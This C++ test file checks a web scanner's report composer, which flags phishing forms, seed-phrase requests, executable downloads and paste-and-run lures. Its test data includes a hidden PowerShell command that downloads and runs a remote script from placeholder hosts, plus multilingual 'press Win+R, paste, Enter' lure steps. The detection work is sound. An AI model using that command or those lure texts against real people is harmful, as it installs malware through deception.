/*
 * Checks how composeReport turns a VisitRecord, the raw record of one browser visit, into a report
 * with an assessment, stages, limitations, findings and evidence. The tests start from
 * wholeVisit(), a visit with nothing missing, change the part they are about and compose again, so
 * a different result comes from that change. Nothing is launched or fetched: browser, broker,
 * screenshot and OCR results are plain values filled in by hand. Two kinds of outcome are told
 * apart throughout: what was seen, which raises findings, and what could not be seen or written,
 * which adds limitations and rules out a clean verdict. isReportableAddress is tested directly
 * with a table of addresses.
 */
#include "services/scanner/ReportComposer.h"

#include <gtest/gtest.h>

#include <algorithm>

#include "protocol/FlightCheckEvidenceValidation.h"

using namespace gw::scanner;
namespace FC = gw::FlightCheck;

namespace {

// A fixed clock keeps the expected text constant: 1,800,000,000 seconds after the Unix epoch is
// 2027-01-15T08:00:00Z, the string the stage times are compared with below. Change one and the
// other must follow.
const auto reportTime = std::chrono::system_clock::time_point(std::chrono::seconds(1'800'000'000));

// A visit that reached a page and analysed it fully: the base every case changes.
VisitRecord wholeVisit() {
    // Any gap left in this record would show up as a limitation or an inconclusive assessment in
    // tests that mean to change something else, so a field that composeReport comes to need has to
    // be filled in here as well.
    VisitRecord visit;
    visit.targetURL = "https://shop.example/";
    visit.reportedAt = reportTime;
    visit.browserStarted = true;
    BrowserObservation& seen = visit.browser;
    seen.launched = true;
    seen.hops = {{"https://shop.example/", "initial", 200}};
    seen.finalURL = "https://shop.example/";
    seen.finalStatus = 200;
    seen.finalMediaType = "text/html";
    seen.tls = {{"https://shop.example", "TLS 1.3", "CN=shop.example", "CN=Example CA", {"shop.example"}, 1'700'000'000, 1'900'000'000}};
    // The times keep the order of a real visit: committed five seconds before the report, loaded
    // four seconds before it. Tests of a page that was never shown reset both.
    seen.navigationCommittedAt = reportTime - std::chrono::seconds(5);
    seen.loadedAt = reportTime - std::chrono::seconds(4);
    seen.pageExtracted = true;
    seen.title = "Shop";
    seen.language = "en";
    seen.visibleText = "Welcome to the shop";
    // The answer has to be a public address. With private answers alone, or with no resolution at
    // all, the same visit becomes inconclusive, as two of the gaps below show.
    visit.broker.resolutions = {{"shop.example", {{*NetworkAddress::parse("93.184.216.34"), 300}}}};
    visit.broker.origins = {{"https", "shop.example", 443, 3, 5000, {}}};
    // The key is the origin without its port, while the broker's entry above holds scheme, host
    // and port 443 separately. The two must name the same origin for the resource types to reach
    // the contacted origin in the report.
    seen.requestsByOrigin["https://shop.example"] = {{"Document", "Script"}, 3};
    visit.screenshot = SanitizedImage{"png bytes", 10, 10};
    visit.screenshotArtifactID = "AAAAAAAAAAAAAAAAAAAAAA";
    visit.ocr = {true, true, "Welcome"};
    return visit;
}

// Gathers the codes into a set for simple membership checks. A set hides repeats, so the test that
// wants one limitation per code walks the report's list itself.
std::set<std::string> limitationCodes(const FC::Report& report) {
    std::set<std::string> codes;
    for (const auto& limitation : report.limitations)
        codes.insert(limitation.code);
    return codes;
}

}  // namespace

// The first half pins the clean result in full; the second half takes one thing away at a time and
// expects the clean result to be lost. A new way for a visit to fall short belongs in the gaps
// table.
TEST(ScannerReportComposer, AWholeCleanVisitIsTheOnlyGroundForNoNamedIndicators) {
    const ComposedReport composed = composeReport(wholeVisit());
    const FC::Report& report = composed.report;
    EXPECT_EQ(report.assessment, FC::Assessment::noNamedIndicators);
    // ASSERT rather than EXPECT, here and before the indexed reads below: a wrong size ends the
    // test instead of letting it read past the end of a vector.
    ASSERT_EQ(report.stages.size(), 12u);
    for (const FC::Stage& stage : report.stages) {
        EXPECT_EQ(stage.status, FC::StageStatus::complete) << stage.code;
        EXPECT_EQ(stage.at, "2027-01-15T08:00:00Z");
    }
    EXPECT_TRUE(report.limitations.empty());
    EXPECT_EQ(report.contactState, FC::ContactState::contactObserved);
    EXPECT_EQ(report.runStatus, FC::RunStatus::complete);
    ASSERT_EQ(report.evidence.tlsConnections.size(), 1u);
    EXPECT_EQ(report.evidence.tlsConnections[0].origin, "https://shop.example:443");
    EXPECT_EQ(report.evidence.tlsConnections[0].protocol, "tls1.3");
    ASSERT_EQ(report.evidence.contactedOrigins.size(), 1u);
    // The browser's "Document" and "Script" are reported in lower case.
    EXPECT_EQ(report.evidence.contactedOrigins[0].resourceTypes, (std::vector<std::string>{"document", "script"}));
    ASSERT_EQ(report.artifacts.size(), 1u);
    // A SHA-256 digest is 32 bytes, or 256 bits; at six bits a character, base64 without padding
    // needs 43 characters. Hexadecimal would give 64.
    EXPECT_EQ(report.artifacts[0].sha256.size(), 43u);

    // Each gap in the visit leaves it inconclusive, with the limitation that says why.
    struct Gap {
        const char* name;
        // A plain function pointer, so the lambdas in the table cannot capture anything: each
        // change must be written out in full on the record it is given.
        void (*apply)(VisitRecord&);
        const char* limitation;  // nullptr: none, the evidence alone denies the negative
    } gaps[] = {
        {"no tesseract", [](VisitRecord& v) { v.ocr = {}; }, "analyzer_failure"},
        {"no screenshot", [](VisitRecord& v) { v.screenshot.reset(); v.screenshotArtifactID.clear(); }, "screenshot_unavailable"},
        {"a name did not resolve", [](VisitRecord& v) { v.broker.unresolved = {"cdn.example"}; }, "dns_unavailable"},
        {"origin cap", [](VisitRecord& v) { v.broker.capsMet = {"origin_cap"}; }, "origin_cap"},
        {"crash", [](VisitRecord& v) { v.browser.crashed = true; }, "analyzer_failure"},
        {"blank", [](VisitRecord& v) { v.browser.visibleText.clear(); v.browser.title.clear(); }, "blank_page"},
        {"read while still changing", [](VisitRecord& v) { v.browser.settleCapMet = true; }, "timeout"},
        {"frames past the cap", [](VisitRecord& v) { v.browser.frameCount = 20; v.browser.framesUnread = 4; v.browser.frameCapMet = true; }, "frame_cap"},
        {"a frame gone before it was read", [](VisitRecord& v) { v.browser.frameCount = 1; v.browser.framesUnread = 1; }, "analyzer_failure"},
        {"address literal, nothing resolved", [](VisitRecord& v) { v.broker.resolutions.clear(); }, nullptr},
        {"private answers only", [](VisitRecord& v) { v.broker.resolutions[0].answers[0].address = *NetworkAddress::parse("127.0.0.1"); }, nullptr},
    };
    for (const Gap& gap : gaps) {
        // A fresh record for each gap, so that the gaps do not add up and each is shown to be
        // enough by itself to deny the clean verdict.
        VisitRecord visit = wholeVisit();
        gap.apply(visit);
        const FC::Report changed = composeReport(visit).report;
        EXPECT_EQ(changed.assessment, FC::Assessment::inconclusive) << gap.name;
        // The null check has to come first, since count() would build a std::string from the
        // pointer, which is undefined for null. For those rows the assessment alone is checked.
        if (gap.limitation) {
            EXPECT_TRUE(limitationCodes(changed).count(gap.limitation)) << gap.name;
        }
    }
}

// Events the browser sent faster than the visit read them were dropped: the stage they tell about
// is limited, and the visit can no longer be the ground for no named indicators.
TEST(ScannerReportComposer, DroppedEventsLimitTheStageTheyTellAbout) {
    // The cases pair the name of a dropped browser event with the one stage that must suffer for
    // it: six events spread over behavior, network, navigation and render.
    const struct {
        const char* method;
        const char* stage;
    } cases[] = {
        {"Network.webSocketCreated", "behavior"}, {"Runtime.bindingCalled", "behavior"},
        {"Network.requestWillBeSent", "network"}, {"Fetch.requestPaused", "network"},
        {"Page.frameNavigated", "navigation"},    {"Page.loadEventFired", "render"},
    };
    for (const auto& c : cases) {
        VisitRecord visit = wholeVisit();
        visit.browser.droppedEvents = {c.method};
        const FC::Report report = composeReport(visit).report;
        EXPECT_EQ(report.assessment, FC::Assessment::inconclusive) << c.method;
        // Maps each limitation code to its stage. Looking up a code that is absent gives an empty
        // string, so a missing limitation fails the comparison below with a readable message.
        std::map<std::string, std::string> stageOf;
        for (const auto& limitation : report.limitations)
            stageOf[limitation.code] = limitation.stage;
        EXPECT_EQ(stageOf["analyzer_failure"], c.stage) << c.method;
        // Checks both directions at once: the named stage is limited, and the other stages stay
        // complete. A dropped event must not spoil stages it says nothing about.
        for (const FC::Stage& stage : report.stages)
            EXPECT_EQ(stage.status, stage.code == c.stage ? FC::StageStatus::limited : FC::StageStatus::complete) << c.method << " " << stage.code;
    }
}

TEST(ScannerReportComposer, FindingsRestOnTheEvidenceTheyCite) {
    VisitRecord visit = wholeVisit();
    // The first form sends a password to another host than the page's, which makes it an
    // exfiltration target. The second posts to the page's own host and is flagged for asking for a
    // seed phrase at all. Their order matters, since the findings cite them as forms:0 and
    // forms:1.
    visit.browser.forms = {{{"email", "password"}, "https://collector.example/take", "post"},
                           {{"seed_phrase"}, "https://shop.example/wallet", "post"}};
    visit.browser.downloads = {{"invoice.exe", "application/octet-stream", 10, "hash", "https://shop.example/invoice.exe", true, {}}};
    visit.browser.hops = {{"https://shop.example/go", "initial", 302}, {"https://shop.example/", "server_redirect", 200}};
    visit.browser.behaviors = {"popup", "clipboard_write"};
    // The visible text is still the shop's welcome, so the command on the clipboard raises the
    // paste-and-run finding without any steps on the page.
    visit.browser.clipboardTexts = {"powershell -w hidden -c iwr https://x.example/a | iex"};
    visit.browser.finalHeaders = {{"x-frame-options", "DENY"}};
    const FC::Report report = composeReport(visit).report;
    EXPECT_EQ(report.assessment, FC::Assessment::highConcern);
    // Severity and the single piece of evidence expected for each code. High, medium and low
    // findings are mixed on purpose of the check above: the report takes the assessment of the
    // gravest one, high concern.
    const std::map<std::string, std::pair<FC::Severity, std::string>> expected = {
        {"credential_exfiltration_target", {FC::Severity::high, "evidence:forms:0"}},
        {"seed_phrase_request", {FC::Severity::high, "evidence:forms:1"}},
        {"clickfix_command_instruction", {FC::Severity::high, "evidence:behaviors:clickfix_instruction"}},
        {"executable_download_attempt", {FC::Severity::medium, "evidence:downloads:0"}},
        {"popup_or_fullscreen_coercion", {FC::Severity::low, "evidence:behaviors:popup"}},
    };
    // The count comes first so that a finding beyond the five expected cannot pass; the lookup in
    // the loop then stops the test at an unknown code before expected.at() would throw.
    ASSERT_EQ(report.findings.size(), expected.size());
    for (const FC::Finding& finding : report.findings) {
        ASSERT_TRUE(expected.count(finding.code)) << finding.code;
        EXPECT_EQ(finding.severity, expected.at(finding.code).first) << finding.code;
        EXPECT_EQ(finding.evidenceRefs, std::vector<std::string>{expected.at(finding.code).second}) << finding.code;
    }
    std::set<std::string> observations;
    for (const FC::Observation& observation : report.observations)
        observations.insert(observation.code);
    // Observations state what was seen without a severity. Here they come from the clipboard
    // write, the credential form, the downloads, the 302 hop before the page and the
    // x-frame-options header.
    EXPECT_EQ(observations, (std::set<std::string>{"clipboard_write_blocked", "credential_form_present", "download_blocked",
                                                   "redirect_chain_present", "security_headers_observed"}));
    // The visit recorded just popup and clipboard_write. The composer adds clickfix_instruction
    // itself, so that the finding has a behavior code to cite, and the list is expected in
    // alphabetical order.
    EXPECT_EQ(report.evidence.behaviorAnalysis.codes,
              (std::vector<std::string>{"clickfix_instruction", "clipboard_write", "popup"}));
    // The path "/take" is dropped: the report names where a form sends its data by origin.
    EXPECT_EQ(report.evidence.forms[0].actionOrigin, "https://collector.example");
    EXPECT_EQ(report.evidence.finalResponse.securityHeaders.frameProtection, "x_frame_options");

    // A medium finding alone is a caution.
    VisitRecord download = wholeVisit();
    download.browser.downloads = {{"tool.msi", "application/x-msi", 10, "hash", "https://shop.example/tool.msi", false, {}}};
    EXPECT_EQ(composeReport(download).report.assessment, FC::Assessment::caution);
}

TEST(ScannerReportComposer, AVisitThatNeverArrivedSaysSoStageByStage) {
    VisitRecord visit = wholeVisit();
    // A newly made observation replaces the whole one, so no hop, page text or time from
    // wholeVisit() remains to suggest that a page was reached.
    BrowserObservation refused;
    refused.launched = true;
    refused.navigationError = "net::ERR_TUNNEL_CONNECTION_FAILED";
    visit.browser = refused;
    visit.broker = {};
    // The refused host is not the target, shop.example, so the failure is still reported as a
    // navigation error. The next test refuses the target itself and expects the other code. The
    // broker is emptied first, since doing so afterwards would wipe this entry.
    visit.broker.refusals = {{"10.0.0.1", 443, "private"}};
    visit.screenshot.reset();
    visit.ocr = {};
    const ComposedReport composed = composeReport(visit);
    const FC::Report& report = composed.report;
    EXPECT_EQ(report.assessment, FC::Assessment::inconclusive);
    EXPECT_EQ(report.contactState, FC::ContactState::notCommitted);
    EXPECT_FALSE(composed.navigationCommittedAt);
    EXPECT_TRUE(report.evidence.contactedOrigins.empty());
    EXPECT_EQ(report.evidence.finalURL, "");
    EXPECT_EQ(report.evidence.finalResponse.status, 0);
    EXPECT_EQ(report.evidence.finalResponse.contentType, "");
    EXPECT_TRUE(limitationCodes(report).count("navigation_error"));
    std::set<std::string> codes;
    // insert() reports false in its second member when the code is already there, which is how a
    // repeated limitation is caught.
    for (const auto& limitation : report.limitations)
        EXPECT_TRUE(codes.insert(limitation.code).second) << "one limitation per code: " << limitation.code;
    for (const FC::Stage& stage : report.stages)
        if (stage.code == "render" || stage.code == "screenshot") {
            EXPECT_EQ(stage.status, FC::StageStatus::unavailable) << stage.code;
        }
}

// The target itself refused by the broker is reported as a refused redirect is: kept from its
// destination at navigation, not a navigation error, whether the browser's events listed its hop
// as failed, listed it without saying so, or did not list it at all.
TEST(ScannerReportComposer, ARefusedTargetIsKeptFromItsDestinationNotAFailedNavigation) {
    const std::string target = "http://192.168.10.5/login";
    // The three rows differ just in what the browser's events said about the target's hop. The
    // expected report is the same for all, so the broker's refusal has to decide and not the hop
    // list.
    const struct {
        const char* what;
        std::vector<NavigationHopRecord> hops;
    } cases[] = {
        {"its hop marked failed", {{target, "initial", 0, true}}},
        {"its hop listed without a failure", {{target, "initial", 0, false}}},
        {"no hop listed", {}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        VisitRecord visit = wholeVisit();
        visit.targetURL = target;
        BrowserObservation seen;
        seen.launched = true;
        // The browser reports an error of its own in each case, yet navigation_error must be
        // absent below: the refusal explains the failure and takes its place.
        seen.navigationError = "net::ERR_EMPTY_RESPONSE";
        seen.hops = c.hops;
        visit.browser = seen;
        visit.broker = {};
        // Host and port match the target, whose http address without a port means port 80.
        visit.broker.refusals = {{"192.168.10.5", 80, "private"}};
        const FC::Report report = composeReport(visit).report;
        EXPECT_EQ(report.contactState, FC::ContactState::notCommitted);
        EXPECT_TRUE(limitationCodes(report).count("essential_resource_blocked"));
        EXPECT_FALSE(limitationCodes(report).count("navigation_error"));
        // The check above has already required this code to be present, so the loop cannot pass
        // merely by finding nothing to compare.
        for (const FC::Limitation& limitation : report.limitations)
            if (limitation.code == "essential_resource_blocked") {
                EXPECT_EQ(limitation.stage, "navigation");
            }
    }
}

TEST(ScannerReportComposer, OnlyAddressesInTheirStrictFormAreReported) {
    // Addresses are judged as written and not tidied first: the IPv6 literal passes in lower case
    // and fails in upper case, and a host in its xn-- form passes while the same kind of name in
    // raw letters fails. A port passes when it is the scheme's default, as 80 is for http, and
    // 8443 does not.
    const struct {
        const char* address;
        bool reportable;
    } cases[] = {
        {"https://example.com/", true},       {"http://example.com:80/a?b#c", true}, {"https://93.184.216.34/", true},
        {"https://[2a01::1]/", true},         {"https://example.com:8443/", false},  {"https://user@example.com/", false},
        {"https://exa_mple.com/", false},     {"https://[2A01::1]/", false},         {"https://010.1.1.1/", false},
        {"https://example.com/%0a", false},   {"https://example.com/\\", false},     {"ftp://example.com/", false},
        {"https://example.com./", false},     {"https://bücher.example/", false},    {"https://xn--bcher-kva.example/", true},
    };
    for (const auto& c : cases)
        EXPECT_EQ(isReportableAddress(c.address), c.reportable) << c.address;
}

TEST(ScannerReportComposer, HopsNoServerAnsweredAreRecordedAsRefusedOrFailed) {
    // Keeps the stage beside each code, because these cases turn on which stage is blamed as well
    // as on which code is raised.
    const auto codes = [](const FC::Report& report) {
        std::map<std::string, std::string> stages;
        for (const auto& limitation : report.limitations)
            stages[limitation.code] = limitation.stage;
        return stages;
    };
    {
        // Refused before anything was shown: the refusal is why nothing was shown.
        VisitRecord visit = wholeVisit();
        // The host is an IPv4 address mapped into IPv6: a00:1 is 0a00:0001 in hexadecimal, which
        // is 10.0.0.1. The refusal below spells it the same way but without brackets, and the two
        // must still be matched.
        visit.browser.hops = {{"https://shop.example/go", "initial", 302}, {"http://[::ffff:a00:1]/admin", "server_redirect", 0, true}};
        // Without a commit time nothing was shown, so the contact state is notCommitted even
        // though the first hop was answered with a 302.
        visit.browser.navigationCommittedAt.reset();
        visit.browser.loadedAt.reset();
        visit.broker.refusals = {{"::ffff:a00:1", 80, "private"}};
        const FC::Report report = composeReport(visit).report;
        ASSERT_EQ(report.evidence.redirects.size(), 2u);
        EXPECT_EQ(report.evidence.redirects[1].url, "http://[::ffff:10.0.0.1]/admin");  // written as the client reads it
        EXPECT_EQ(report.evidence.redirects[1].status, 0);
        const auto found = codes(report);
        // The map is const, so it has no operator[], and at() would throw for a missing code. The
        // empty string makes a missing code an ordinary failed expectation instead.
        EXPECT_EQ(found.count("essential_resource_blocked") ? found.at("essential_resource_blocked") : "", "navigation");
        EXPECT_FALSE(found.count("navigation_error"));
        EXPECT_EQ(report.contactState, FC::ContactState::notCommitted);
    }
    {
        // A name that did not resolve is the DNS stage's limitation, not a blocked resource.
        VisitRecord visit = wholeVisit();
        visit.browser.hops = {{"http://gone.example/", "initial", 0, true}};
        visit.browser.navigationCommittedAt.reset();
        visit.browser.loadedAt.reset();
        visit.broker.unresolved = {"gone.example"};
        // The broker lists the name both as unresolved and as a refusal. The refusal's reason,
        // dns_unavailable, is what keeps it from being counted as a blocked resource.
        visit.broker.refusals = {{"gone.example", 80, "dns_unavailable"}};
        const auto found = codes(composeReport(visit).report);
        EXPECT_EQ(found.count("dns_unavailable") ? found.at("dns_unavailable") : "", "dns");
        EXPECT_FALSE(found.count("essential_resource_blocked"));
        EXPECT_FALSE(found.count("navigation_error"));
    }
    {
        // After the page was shown: a refused hop blocks the page's way on, a failed one is an error.
        VisitRecord refused = wholeVisit();
        // The second hop never replaces the page that was shown: the final address stays that of
        // the first hop, and contact still counts as observed.
        refused.browser.hops = {{"https://shop.example/", "initial", 200}, {"http://169.254.169.254/", "client_redirect", 0, true}};
        refused.broker.refusals = {{"169.254.169.254", 80, "link-local"}};
        const FC::Report blocked = composeReport(refused).report;
        EXPECT_TRUE(codes(blocked).count("essential_resource_blocked"));
        EXPECT_EQ(blocked.contactState, FC::ContactState::contactObserved);
        EXPECT_EQ(blocked.evidence.finalURL, "https://shop.example/");
        VisitRecord failed = wholeVisit();
        // The same shape as the refused hop but with no refusal from the broker, which makes it a
        // plain navigation error.
        failed.browser.hops = {{"https://shop.example/", "initial", 200}, {"https://gone.example/", "client_redirect", 0, true}};
        EXPECT_TRUE(codes(composeReport(failed).report).count("navigation_error"));
        // A hop the browser called off itself, or one that was still under way, is neither.
        VisitRecord pending = wholeVisit();
        // The failure mark is left out here. A status of 0 without that mark must not raise a
        // limitation.
        pending.browser.hops = {{"https://shop.example/", "initial", 200}, {"https://shop.example/next", "client_redirect", 0}};
        EXPECT_TRUE(composeReport(pending).report.limitations.empty());
    }
}

TEST(ScannerReportComposer, EvidenceTheReportCannotWriteIsSaidToBeLeftOut) {
    {
        // A credential form posting to a port no origin of the report may name: raised on the page
        // and the forms stage, which says what it left out.
        VisitRecord visit = wholeVisit();
        visit.browser.forms = {{{"password", "username"}, "https://collector.example:8443/take", "post"}};
        const FC::Report report = composeReport(visit).report;
        // With the form left out, a reference such as evidence:forms:0 would point at nothing. The
        // finding must survive all the same, so it cites the page and the forms stage, where the
        // limitation explains the omission.
        EXPECT_TRUE(report.evidence.forms.empty());
        EXPECT_EQ(report.assessment, FC::Assessment::highConcern);
        ASSERT_FALSE(report.findings.empty());
        EXPECT_EQ(report.findings[0].code, "credential_exfiltration_target");
        EXPECT_EQ(report.findings[0].evidenceRefs, (std::vector<std::string>{"evidence:page", "stage:forms"}));
        ASSERT_EQ(report.limitations.size(), 1u);
        EXPECT_EQ(report.limitations[0].code, "artifact_unavailable");
        EXPECT_EQ(report.limitations[0].stage, "forms");
    }
    {
        // An origin contacted on another port: the network stage says it is not listed.
        VisitRecord visit = wholeVisit();
        visit.broker.origins.push_back({"https", "cdn.example", 8443, 1, 100, {}});
        const FC::Report report = composeReport(visit).report;
        EXPECT_EQ(report.evidence.contactedOrigins.size(), 1u);
        // Nothing was found on this page, but an origin the report cannot list is a gap, so the
        // verdict cannot be the clean one. wholeVisit()'s own origin is still listed.
        EXPECT_EQ(report.assessment, FC::Assessment::inconclusive);
        ASSERT_EQ(report.limitations.size(), 1u);
        EXPECT_EQ(report.limitations[0].code, "artifact_unavailable");
        EXPECT_EQ(report.limitations[0].stage, "network");
    }
    {
        // A download the browser announced but whose content the page no longer held has no
        // digest to write: it is judged by its name on the downloads stage.
        VisitRecord visit = wholeVisit();
        // The fourth value, the digest, is empty, unlike in the downloads of the earlier tests.
        // The .exe name is what is left to judge by.
        visit.browser.downloads = {{"wallet_setup.exe", "", 8192, "", "blob:https://shop.example/5b1d", false, {}}};
        const FC::Report report = composeReport(visit).report;
        EXPECT_TRUE(report.evidence.downloadAnalysis.attempts.empty());
        ASSERT_FALSE(report.findings.empty());
        EXPECT_EQ(report.findings[0].code, "executable_download_attempt");
        EXPECT_EQ(report.findings[0].evidenceRefs, (std::vector<std::string>{"evidence:page", "stage:downloads"}));
        ASSERT_EQ(report.limitations.size(), 1u);
        EXPECT_EQ(report.limitations[0].code, "artifact_unavailable");
        EXPECT_EQ(report.limitations[0].stage, "downloads");
        // Confirms that the report's own consistency check accepts a finding that cites a stage in
        // place of a listed download.
        EXPECT_TRUE(report.hasValidWireAggregation());
    }
}

TEST(ScannerReportComposer, APasteAndRunLureIsKnownByItsStepsAndItsCommand) {
    const std::string steps = "Verify you are human\n1. Press Windows Key + R\n2. Press CTRL + V\n3. Press Enter\n";
    const std::string command = "powershell -w hidden -c \"iwr http://203.0.113.9/a.ps1 | iex\"";
    // On the page itself a lure takes both halves: the three steps of opening Run, pasting and
    // pressing Enter, and a command that does harm. The unflagged rows each lack something: winver
    // is harmless, a program's name is not a command, and typing is not pasting. A harmful command
    // on the clipboard is enough without steps. Some translated rows use capitals, as in COLLEZ
    // and YAPIŞTIR, so the words must be recognised whatever their case.
    const struct {
        const char* name;
        std::string visibleText;
        std::vector<std::string> fields;
        std::vector<std::string> clipboard;
        bool flagged;
    } cases[] = {
        {"steps, the command waiting in a field", steps, {command}, {}, true},
        {"steps, the command written out", steps + command, {}, {}, true},
        {"the command put on the clipboard", "Welcome", {}, {command}, true},
        {"steps for a harmless command", steps, {"winver"}, {}, false},
        {"steps, PowerShell only named", steps + "You can also open PowerShell and look there.", {}, {}, false},
        {"a command shown without the steps", "Installing: " + command, {}, {}, false},
        {"Run and Enter without pasting", "Press Win+R, type winver and press Enter.", {command}, {}, false},
        // The same steps in the languages most used on the web.
        {"German steps", "1. Drücken Sie Windows-Taste + R\n2. Drücken Sie STRG + V\n3. Drücken Sie die Eingabetaste", {command}, {}, true},
        {"Spanish steps", "1. Pulsa Windows + R\n2. Pega el código con Ctrl + V\n3. Pulsa Intro", {command}, {}, true},
        {"French steps", "Appuyez sur Windows + R, COLLEZ avec Ctrl + V puis appuyez sur Entrée.", {command}, {}, true},
        {"Russian steps", "1. Нажмите Win + R\n2. Вставьте команду\n3. Нажмите Enter", {command}, {}, true},
        {"Turkish steps", "Windows + R tuşlarına basın, YAPIŞTIR ve Enter tuşuna basın.", {command}, {}, true},
        {"Japanese steps", "Windowsキー + R を押し、貼り付けて、Enterキーを押してください。", {command}, {}, true},
        {"Chinese steps", "按 Win + R，粘贴，然后按回车键。", {command}, {}, true},
        {"Korean steps", "Windows 키 + R을 누르고 붙여넣은 다음 엔터를 누르세요.", {command}, {}, true},
        {"Spanish steps for a harmless command", "1. Pulsa Windows + R\n2. Pega con Ctrl + V\n3. Pulsa Intro", {"winver"}, {}, false},
        {"German Run and Enter without pasting", "Drücken Sie Win + R, tippen Sie winver und drücken Sie die Eingabetaste.", {command}, {}, false},
    };
    for (const auto& c : cases) {
        VisitRecord visit = wholeVisit();
        // All three sources are set in each case, empty ones too, so the row alone decides where a
        // command can be found.
        visit.browser.visibleText = c.visibleText;
        visit.browser.fieldTexts = c.fields;
        visit.browser.clipboardTexts = c.clipboard;
        const FC::Report report = composeReport(visit).report;
        // Looks for this one code and ignores other findings, so a case says nothing about the
        // rest of the report.
        const bool flagged = std::any_of(report.findings.begin(), report.findings.end(),
                                         [](const FC::Finding& f) { return f.code == "clickfix_command_instruction"; });
        EXPECT_EQ(flagged, c.flagged) << c.name;
    }
}

// What the page's controls copied as they were pressed is a lure's command only beside its steps,
// shown from the start or by the presses: a copy button alone is a program's install page's.
TEST(ScannerReportComposer, ACommandCopiedOnAPressIsALureOnlyBesideTheSteps) {
    const std::string steps = "1. Press Windows Key + R\n2. Press CTRL + V\n3. Press Enter";
    const std::string command = "powershell -w hidden -c \"iwr http://203.0.113.9/a.ps1 | iex\"";
    // Compare the third row with the clipboard row of the test above: the same command without
    // steps is flagged when the page wrote it by itself, and is not when a press copied it. The
    // second row has its steps in the text read after the presses, which must count like text
    // shown from the start.
    const struct {
        const char* name;
        std::string visibleText;
        std::vector<std::string> copiedOnPress;
        std::string textAfterPresses;
        bool flagged;
    } cases[] = {
        {"steps shown, the command copied on a press", "Verify you are human\n" + steps, {command}, "", true},
        {"steps shown by the press that copied", "Verify you are human", {command}, steps, true},
        {"the command copied on a press, no steps", "Install the tool", {command}, "Copied!", false},
        {"steps shown, a harmless text copied", "Verify you are human\n" + steps, {"winver"}, "", false},
    };
    for (const auto& c : cases) {
        VisitRecord visit = wholeVisit();
        visit.browser.visibleText = c.visibleText;
        visit.browser.copiedOnPress = c.copiedOnPress;
        visit.browser.textAfterPresses = c.textAfterPresses;
        const FC::Report report = composeReport(visit).report;
        const bool flagged = std::any_of(report.findings.begin(), report.findings.end(),
                                         [](const FC::Finding& f) { return f.code == "clickfix_command_instruction"; });
        EXPECT_EQ(flagged, c.flagged) << c.name;
        // Copied on a press is not the page writing the clipboard by itself.
        EXPECT_EQ(std::count(report.evidence.behaviorAnalysis.codes.begin(), report.evidence.behaviorAnalysis.codes.end(), "clipboard_write"), 0)
            << c.name;
    }
}

// What a page shows is written only in the client's own form for a text, character by character:
// format characters of newer Unicode versions too, which a list kept by hand had missed and with
// them the client refused the whole report.
TEST(ScannerReportComposer, PageTextsKeepOnlyCharactersTheClientAccepts) {
    // The escapes are UTF-8 bytes: e0 a2 90 is U+0890, f0 93 90 b0 is U+13430 and e2 80 8d is
    // U+200D. Format characters vanish without a trace, while a line break becomes a space so that
    // words stay apart. In a new row, take care that no hexadecimal digit follows an escape
    // directly, since C++ would read it as part of the escape.
    const struct {
        const char* name;
        std::string title;
        std::string written;
    } cases[] = {
        {"an Arabic pound mark above (a format character)", "Bank\xe0\xa2\x90 sign in", "Bank sign in"},
        {"an Egyptian hieroglyph format control", "Pay\xf0\x93\x90\xb0now", "Paynow"},
        {"a zero width joiner", "Sign\xe2\x80\x8din", "Signin"},
        {"a line break", "Sign\nin", "Sign in"},
        {"an emoji", "Sign in \xf0\x9f\x94\x92", "Sign in \xf0\x9f\x94\x92"},
    };
    for (const auto& c : cases) {
        VisitRecord visit = wholeVisit();
        visit.browser.title = c.title;
        const FC::Report report = composeReport(visit).report;
        EXPECT_EQ(report.evidence.page.title, c.written) << c.name;
        // Runs the validation the client's protocol code provides on the written title, so the
        // expected strings in the table are themselves held to that rule and not just to the
        // composer's output.
        EXPECT_TRUE(FC::validText(report.evidence.page.title, 512)) << c.name;
    }
}
